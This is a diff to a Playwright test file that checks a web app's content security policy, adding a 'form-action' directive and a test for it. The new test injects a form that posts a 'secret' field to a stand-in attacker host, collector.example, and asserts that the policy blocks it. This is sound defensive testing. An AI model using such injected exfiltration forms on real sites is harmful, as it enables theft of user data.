@@ -28,6 +28,7 @@ test('the built app runs under its content security policy without a violation',
     "script-src 'self'",
     "object-src 'none'",
     "base-uri 'none'",
+    "form-action 'none'",
     "worker-src 'self'",
   ]) {
     expect(policy).toContain(directive);
@@ -67,4 +68,29 @@ test('injected inline script does not run under the policy', async ({ page }) =>
   });
   expect(ran).toBe(false);
   expect((await violations(page)).some((v) => v.startsWith('script-src'))).toBe(true);
+});
+
+test('an injected form posts nothing', async ({ page }) => {
+  await watchPolicy(page);
+  const posted: string[] = [];
+  await page.route('**/collect', (route) => {
+    posted.push(route.request().method());
+    return route.fulfill({ body: 'ok' });
+  });
+  await page.goto('/');
+  await expect(page.locator('[data-route="/launch"]')).toBeVisible();
+  await page.evaluate(() => {
+    const form = document.createElement('form');
+    form.method = 'post';
+    form.action = 'https://collector.example/collect';
+    const field = document.createElement('input');
+    field.name = 'secret';
+    field.value = 'x';
+    form.appendChild(field);
+    document.body.appendChild(form);
+    form.submit();
+  });
+  await expect.poll(() => violations(page)).toContainEqual(expect.stringMatching(/^form-action/));
+  expect(posted).toEqual([]);
+  expect(page.url()).not.toContain('collector.example');
 });
